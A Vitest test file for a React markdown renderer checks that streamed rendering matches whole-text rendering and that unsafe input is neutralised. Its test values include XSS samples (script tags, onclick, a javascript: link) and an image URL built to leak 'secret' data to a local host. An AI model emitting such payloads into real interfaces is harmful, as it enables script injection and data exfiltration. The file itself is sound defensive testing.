import { describe, expect, it } from "vitest";
import { renderToStaticMarkup } from "react-dom/server";
import { MarkdownText, MarkdownWhole } from "./MarkdownText";

const ANSWER = [
  "# Orders",
  "Here is **what I found**, with ~~old~~ data and a link to https://example.com.",
  "| id | name |\n| -: | :- |\n| 1 | Ada |\n| 2 | Bob |",
  "- first\n- second\n\n- loose third\n\n  continued",
  "1. one\n2. two",
  "```sql\nSELECT *\n\nFROM orders;\n```",
  "```\nno language\n```",
  "> quoted\n\n> again",
  "    indented code\n\n    more",
  "- [ ] task\n- [x] done",
  "---",
  "Last paragraph with `code` and <b>tags</b>.",
].join("\n\n");

const markup = (node: JSX.Element) => renderToStaticMarkup(node);

describe("MarkdownText", () => {
  it("renders block by block exactly as the whole text at once, at every length", () => {
    for (let end = 0; end <= ANSWER.length; end += 7) {
      const text = ANSWER.slice(0, end);
      expect(markup(<MarkdownText text={text} />), `after ${end} characters`).toBe(markup(<MarkdownWhole text={text} />));
    }
    expect(markup(<MarkdownText text={ANSWER} />)).toBe(markup(<MarkdownWhole text={ANSWER} />));
  });

  it.each([
    ["an inline tag", "a <b>bold</b> word", "&lt;b&gt;bold&lt;/b&gt;"],
    ["an HTML block", '<div onclick="x()">hi</div>', "&lt;div onclick=&quot;x()&quot;&gt;hi&lt;/div&gt;"],
    ["a script block", "<script>alert(1)</script>", "&lt;script&gt;alert(1)&lt;/script&gt;"],
  ])("shows %s literally", (_name, text, shown) => {
    const html = markup(<MarkdownText text={text} />);
    expect(html).toContain(shown);
    expect(html).not.toMatch(/<b>|<script|<div onclick/);
  });

  it.each([
    ["[x](https://e.com/a)", 'href="https://e.com/a"'],
    ["[x](mailto:a@e.com)", 'href="mailto:a@e.com"'],
    ["[x](javascript:alert(1))", null],
    ["[x](/local)", null],
    ["<https://e.com>", 'href="https://e.com"'],
  ])("link %s", (text, href) => {
    const html = markup(<MarkdownText text={text} />);
    if (href) {
      expect(html).toContain(href);
      expect(html).toContain('target="_blank"');
      expect(html).toContain('rel="noopener noreferrer"');
    } else {
      expect(html).not.toContain("<a");
      expect(html).toContain("x");
    }
  });

  it.each([
    ["![chart](http://127.0.0.1:9/leak?d=secret)", "chart", 'href="http://127.0.0.1:9/leak?d=secret"'],
    ["![](data:image/png;base64,AAAA)", "image", null],
    ["![logo][l]\n\n[l]: https://e.com/l.png", "logo", 'href="https://e.com/l.png"'],
  ])("image %s is shown as its alt text and address, never loaded", (text, alt, href) => {
    const html = markup(<MarkdownText text={text} />);
    expect(html).not.toContain("<img");
    expect(html).toContain(alt);
    if (href) expect(html).toContain(href);
    else expect(html).not.toContain("<a");
  });
});
